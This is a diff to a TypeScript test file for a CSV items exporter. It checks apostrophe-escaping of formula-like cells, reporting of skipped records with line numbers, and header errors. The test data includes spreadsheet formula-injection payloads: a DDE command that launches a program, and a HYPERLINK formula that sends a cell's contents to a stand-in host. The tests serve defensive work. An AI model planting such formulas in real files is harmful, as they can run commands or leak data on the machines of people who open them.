@@ -4,6 +4,7 @@ import {
   itemsCsvRecord,
   parseItemsCsv,
   readItemsCsv,
+  skippedLines,
   writeItemsCsv,
   type ExportedItem,
 } from '../app/items/itemsCsv';
@@ -74,6 +75,64 @@ describe('reading', () => {
       detectedItem({ name: 'Notes', can_search: 0, tab_type: 0, current_val: 'Roof void' }),
       detectedItem({ name: 'Doors', mode: '1', current_val: 'Oak', tasks: ['Pine', 'Oak'] }),
     ]);
+  });
+
+  it('writes formula-like cells with a leading apostrophe and reads them back exactly', () => {
+    const formulas = [
+      '=HYPERLINK("http://example.test/?"&A1,"x")',
+      '+1',
+      '-2',
+      '@SUM(A1)',
+      '\tTab first',
+      '\rCR first',
+      "'=already quoted",
+      "''+twice",
+      "'plain apostrophe",
+    ];
+    const items: ExportedItem[] = formulas.map((text, i) => ({
+      ...doors,
+      name: i === 0 ? '=cmd|" /C calc"!A0' : `${text.trim()} ${i}`,
+      current_val: text,
+      tasks: [text, `${text}!`],
+    }));
+    const file = writeItemsCsv(items);
+    const [, first] = file.split('\n');
+    expect(first).toBe(
+      `"'=cmd|"" /C calc""!A0",true,List,1,"'=HYPERLINK(""http://example.test/?""&A1,""x"")","'=HYPERLINK(""http://example.test/?""&A1,""x"")","'=HYPERLINK(""http://example.test/?""&A1,""x"")!"`,
+    );
+    expect(file).toContain(`,"'+1",`);
+    expect(file).toContain(`,"'''+twice",`);
+    expect(file).toContain(`,"'plain apostrophe",`);
+    const back = parseItemsCsv(file).items;
+    expect(back.map(({ name, current_val }) => ({ name, current_val }))).toEqual(
+      items.map(({ name, current_val }) => ({ name, current_val })),
+    );
+    // Sub-items are trimmed on reading, as before.
+    expect(back.map((item) => item.tasks)).toEqual(
+      items.map((item) => item.tasks.map((task) => task.trim())),
+    );
+  });
+
+  it('lists each skipped record with the line it starts on and why', () => {
+    const text = [
+      HEADER,
+      '"Notes",false,Single Value,N/A,"two\nlines",',
+      '"Time Stamp",false,List,3,"YYYY",',
+      `"Long",false,Single Value,N/A,"${'v'.repeat(1001)}",`,
+      '"Kept",true,List,0,"a","a"',
+    ].join('\n');
+    const { items, dropped } = parseItemsCsv(text);
+    expect(items.map((item) => item.name)).toEqual(['Notes', 'Kept']);
+    expect(skippedLines(dropped)).toEqual([
+      'Line 4: Time Stamp can only show one of its formats, and "YYYY" is not one of them.',
+      'Line 5: Value is too long: 1001 characters, at most 1000.',
+    ]);
+  });
+
+  it('names the columns it expects when the header is wrong', () => {
+    expect(() => parseItemsCsv('Name,Value\n"Doors","Oak"')).toThrow(
+      'The header has no "Item Name" column: the file\'s first line must name the columns "Item Name", "Can Search", "Tab Type", "Mode", "Current Value", "List Items".',
+    );
   });
 
   it('brings back names, values and sub-items with commas, quotes, line breaks and more', () => {
@@ -165,13 +224,13 @@ describe('reading', () => {
     const { items, dropped } = parseItemsCsv(text);
     expect(items.map((item) => item.name)).toEqual(['Kept']);
     expect(dropped).toEqual([
-      { record: 3, reason: 'Can Search is "yes"' },
-      { record: 4, reason: 'Tab Type is "Dropdown"' },
-      { record: 5, reason: 'Mode is "first"' },
-      { record: 6, reason: 'Mode is "-1"' },
+      { record: 3, line: 3, reason: 'Can Search is "yes"' },
+      { record: 4, line: 4, reason: 'Tab Type is "Dropdown"' },
+      { record: 5, line: 5, reason: 'Mode is "first"' },
+      { record: 6, line: 6, reason: 'Mode is "-1"' },
     ]);
     expect(logEntries().map((entry) => entry.text)).toContain(
-      'Items CSV: record 4 dropped: Tab Type is "Dropdown"',
+      'Items CSV: record 4 (line 4) dropped: Tab Type is "Dropdown"',
     );
   });
 
